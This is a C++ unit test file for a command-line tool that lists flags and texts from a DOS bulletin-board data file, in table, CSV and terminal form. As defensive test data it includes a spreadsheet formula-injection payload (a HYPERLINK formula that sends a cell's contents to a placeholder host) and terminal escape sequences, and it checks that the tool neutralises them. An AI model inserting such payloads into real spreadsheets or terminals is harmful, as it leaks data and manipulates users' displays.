// areaflag-list FILE [FIRST [LAST]]: the rows of a listing, the CSV form, and what
// reaches a terminal.
#include <gtest/gtest.h>

#include <filesystem>

#include "list/list_fixture.h"

namespace areaflag::testing {
namespace {

using Lines_ = std::vector<std::string>;

class ListModeTest : public ListToolTest {
  protected:
    // Four areas on random bytes: plain text, blanks around it, control and non-ASCII
    // bytes, and a text of the full 40 bytes; bits 5 to 7 set where they must not show.
    std::string FourAreas() {
        std::string data = RandomRecords(4);
        PutShortText(data, 1, "Uploads");
        PutFlags(data, 1, 0xF1);
        PutShortText(data, 2, "   Blanks around  ");
        PutFlags(data, 2, 0x00);
        PutShortText(data, 3, std::string("A\tB\x1b[2J\x7f\x81\xfe X\0Y", 14));
        PutFlags(data, 3, 0x1E);
        PutShortText(data, 4, std::string(40, 'w'));
        PutFlags(data, 4, 0x05);
        return data;
    }
};

TEST_F(ListModeTest, OneRowPerAreaWithBit4TheOtherFlagBitsAndShortTextShownSafely) {
    const std::string data = FourAreas();
    WriteData(data);
    const ToolRun run = Tool({dataFile_});
    EXPECT_EQ(run.exit.status, 0);
    EXPECT_EQ(Lines(run.out), (Lines_{
                                  " area  bit4  flags  text",
                                  "    1     1  0---   Uploads",
                                  "    2     0  ----   Blanks around",
                                  "    3     1  -123   A^IB^[[2J^?<81><FE> X^@Y",
                                  "    4     0  0-2-   " + std::string(40, 'w'),
                              }));
    EXPECT_EQ(run.err, "");
    EXPECT_EQ(Data(), data);
}

TEST_F(ListModeTest, FirstAndLastPickTheAreasAndDosNamesAreResolved) {
    WriteData(FourAreas());
    const std::string dosName = "C:\\bbs\\Mwork\\farea.dat";
    ToolRun run = Tool({dosName, "2", "3"});
    EXPECT_EQ(run.exit.status, 0) << run.err;
    EXPECT_EQ(Lines(run.out),
              (Lines_{" area  bit4  flags  text", "    2     0  ----   Blanks around",
                      "    3     1  -123   A^IB^[[2J^?<81><FE> X^@Y"}));
    // FIRST alone: from there to the last area.
    run = Tool({dosName, "4"});
    EXPECT_EQ(Lines(run.out),
              (Lines_{" area  bit4  flags  text", "    4     0  0-2-   " + std::string(40, 'w')}));
}

TEST_F(ListModeTest, TrailingIncompleteRecordIsReportedInOneLineNotListed) {
    WriteData(FourAreas().substr(0, 2 * RecordBytes + 100));
    const ToolRun run = Tool({dataFile_});
    EXPECT_EQ(run.exit.status, 0);
    EXPECT_EQ(Lines(run.out).size(), 3u);
    EXPECT_EQ(run.err, "areaflag-list: " + dataFile_ +
                           ": 100 bytes after the last whole record are an incomplete record, not "
                           "listed\n");
}

TEST_F(ListModeTest, RecordsBeyondTheLastAreaNumberAreReportedNotListed) {
    // 32,769 records, sparse but for the last areas: areaflag reaches 32,767 of them.
    WriteData("");
    std::filesystem::resize_file(dataFile_, 32769 * RecordBytes);
    const ToolRun run = Tool({"--csv", dataFile_, "32767"});
    EXPECT_EQ(run.exit.status, 0);
    EXPECT_EQ(run.out, "area,bit4,flags,bit0,bit1,bit2,bit3,text\n32767,0,0,0,0,0,0,\n");
    EXPECT_EQ(run.err, "areaflag-list: " + dataFile_ +
                           ": holds 32769 records; those after area 32767 are beyond areaflag's "
                           "reach and not listed\n");
    EXPECT_EQ(Tool({dataFile_, "32768"}).exit.status, 2);
}

TEST_F(ListModeTest, CsvHasOneHeaderRowAndQuotesWhatNeedsIt) {
    std::string data = RandomRecords(3);
    PutShortText(data, 1, "Say \"hi\", world");
    PutFlags(data, 1, 0x10);
    PutShortText(data, 2, "plain text");
    PutFlags(data, 2, 0x08);
    PutShortText(data, 3, "a,b\r\n");
    PutFlags(data, 3, 0x00);
    WriteData(data);
    const ToolRun run = Tool({"--csv", dataFile_});
    EXPECT_EQ(run.exit.status, 0);
    // Control bytes are shown as ^X in CSV too, so a line end never splits a row.
    EXPECT_EQ(run.out,
              "area,bit4,flags,bit0,bit1,bit2,bit3,text\n"
              "1,1,16,0,0,0,0,\"Say \"\"hi\"\", world\"\n"
              "2,0,8,0,0,0,1,plain text\n"
              "3,0,0,0,0,0,0,\"a,b^M^J\"\n");
}

// A text cell that a spreadsheet would run as a formula, or read as a number and drop its
// leading zero, begins with "'"; in every CSV the tool writes. The tool's own cells are
// plain numbers that need no mark: the Flags byte (bits 5 to 7 too) and one column a bit.
TEST_F(ListModeTest, CsvCellsNeverReachASpreadsheetAsFormulas) {
    struct Case {
        const char* text;
        unsigned char flags;
        const char* row;  // after "N,"
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"x\")", 0x0F,
         "0,15,1,1,1,1,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""},
        {"+1+1", 0x0A, "0,10,0,1,0,1,'+1+1"},
        {"-2+3", 0x1F, "1,31,1,1,1,1,'-2+3"},
        {"@SUM(A1)", 0x01, "0,1,1,0,0,0,'@SUM(A1)"},
        {"-7", 0x11, "1,17,1,0,0,0,-7"},
        {"0123", 0xE5, "0,229,1,0,1,0,'0123"},
        {"Files", 0xFF, "1,255,1,1,1,1,Files"},
        {"plain, kept", 0x00, "0,0,0,0,0,0,\"plain, kept\""},
    };
    std::string data = RandomRecords(std::size(cases));
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        PutShortText(data, static_cast<int>(i + 1), cases[i].text);
        PutFlags(data, static_cast<int>(i + 1), cases[i].flags);
    }
    WriteData(data);
    const ToolRun list = Tool({"--csv", dataFile_});
    ASSERT_EQ(list.exit.status, 0);
    const std::vector<std::string> rows = Lines(list.out);
    ASSERT_EQ(rows.size(), std::size(cases) + 1);
    for (std::size_t i = 0; i < std::size(cases); ++i)
        EXPECT_EQ(rows[i + 1], std::to_string(i + 1) + "," + cases[i].row);
    // --show and --compare write their texts through the same cells.
    const std::vector<std::string> shown = Lines(Tool({"--csv", "--show", "1", dataFile_}).out);
    ASSERT_GT(shown.size(), 1u);
    EXPECT_EQ(shown[1], std::string("ShortText,\"'") +
                            "=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\"");
    const std::string old = dir_.File("OLD.DAT");
    WriteFile(old, data);
    PutFlags(data, 3, 0x0F);
    WriteData(data);
    const std::vector<std::string> compared =
        Lines(Tool({"--csv", "--compare", old, dataFile_}).out);
    ASSERT_EQ(compared.size(), 2u);
    EXPECT_EQ(compared[1], "3,1,0,0,,'-2+3");
}

TEST_F(ListModeTest, OnATerminalLongTextsAreCutToItsWidthAndNoControlByteReachesIt) {
    std::string data = RandomRecords(2);
    PutShortText(data, 1, "0123456789abcdefghijklmnopqrstuvwxyzABCD");
    PutShortText(data, 2, "\x1b]0;title\x07\x1b[31mred");
    PutFlags(data, 1, 0x00);
    PutFlags(data, 2, 0x00);
    WriteData(data);
    SessionOptions options = ToolOptions({dataFile_});
    options.columns = 40;
    TerminalSession session(std::move(options));
    ASSERT_TRUE(session.Start());
    EXPECT_EQ(session.Wait().status, 0);
    // 20 columns before the text, so 20 for it: 17 bytes and "...".
    EXPECT_EQ(session.Row(2), "    1     0  ----   0123456789abcdefg...");
    EXPECT_EQ(session.Row(3), "    2     0  ----   ^[]0;title^G^[[31...");
    EXPECT_EQ(session.RawOutput().find('\x1b'), std::string::npos);
    EXPECT_EQ(session.RawOutput().find('\x07'), std::string::npos);

    // Standard output to a file: the texts whole, even with the terminal on standard error.
    options = ToolOptions({dataFile_});
    options.columns = 40;
    options.stdoutPath = dir_.File("out.txt");
    TerminalSession toFile(std::move(options));
    ASSERT_TRUE(toFile.Start());
    EXPECT_EQ(toFile.Wait().status, 0);
    const Lines_ lines = Lines(ReadWholeFile(dir_.File("out.txt")).value_or(""));
    ASSERT_EQ(lines.size(), 3u);
    EXPECT_EQ(lines[1], "    1     0  ----   0123456789abcdefghijklmnopqrstuvwxyzABCD");
    EXPECT_EQ(lines[2], "    2     0  ----   ^[]0;title^G^[[31mred");
}

// In a UTF-8 locale the board's code page 437 texts show as the characters DOS showed;
// control bytes stay ^X; --raw shows every byte's value, and CSV says which it wrote.
TEST_F(ListModeTest, CodePage437TextsShowAsTheirCharactersInAUtf8Locale) {
    std::string data = RandomRecords(2);
    PutShortText(data, 1, "Spiele f\x81r DOS \xC9\xCD\xBB \xE1\x1B");
    PutShortText(data, 2, std::string(30, '\xB0'));
    PutFlags(data, 1, 0x00);
    PutFlags(data, 2, 0x00);
    WriteData(data);
    struct Case {
        std::vector<std::string> args;
        const char* locale;
        std::string out;
    };
    const Case cases[] = {
        {{dataFile_, "1", "1"},
         "C.UTF-8",
         " area  bit4  flags  text\n    1     0  ----   Spiele f\u00fcr DOS \u2554\u2550\u2557 "
         "\u00df^[\n"},
        {{"--raw", dataFile_, "1", "1"},
         "C.UTF-8",
         " area  bit4  flags  text\n    1     0  ----   Spiele f<81>r DOS <C9><CD><BB> <E1>^[\n"},
        {{dataFile_, "1", "1"},
         "C",
         " area  bit4  flags  text\n    1     0  ----   Spiele f<81>r DOS "
         "<C9><CD><BB> <E1>^[\n"},
        {{"--csv", dataFile_, "1", "1"},
         "C.UTF-8",
         "area,bit4,flags,bit0,bit1,bit2,bit3,text (UTF-8)\n1,0,0,0,0,0,0,Spiele f\u00fcr DOS "
         "\u2554\u2550\u2557 "
         "\u00df^[\n"},
        {{"--csv", "--raw", dataFile_, "1", "1"},
         "C.UTF-8",
         "area,bit4,flags,bit0,bit1,bit2,bit3,text\n1,0,0,0,0,0,0,Spiele f<81>r DOS <C9><CD><BB> "
         "<E1>^[\n"},
    };
    for (const Case& c : cases) {
        SessionOptions options = ToolOptions(c.args);
        options.environment["LC_ALL"] = std::string(c.locale);
        const ToolRun run = WithoutTerminal(std::move(options));
        EXPECT_EQ(run.exit.status, 0) << c.args[0] << " " << c.locale;
        EXPECT_EQ(run.out, c.out) << c.args[0] << " " << c.locale;
    }

    // On a terminal a text of characters is cut by its columns, not its bytes.
    SessionOptions options = ToolOptions({dataFile_, "2", "2"});
    options.environment["LC_ALL"] = std::string("C.UTF-8");
    options.columns = 40;
    TerminalSession session(std::move(options));
    ASSERT_TRUE(session.Start());
    EXPECT_EQ(session.Wait().status, 0);
    std::string shade;
    for (int i = 0; i < 17; ++i)
        shade += "\u2591";
    EXPECT_EQ(session.Row(2), "    2     0  ----   " + shade + "...");
}

}  // namespace
}  // namespace areaflag::testing
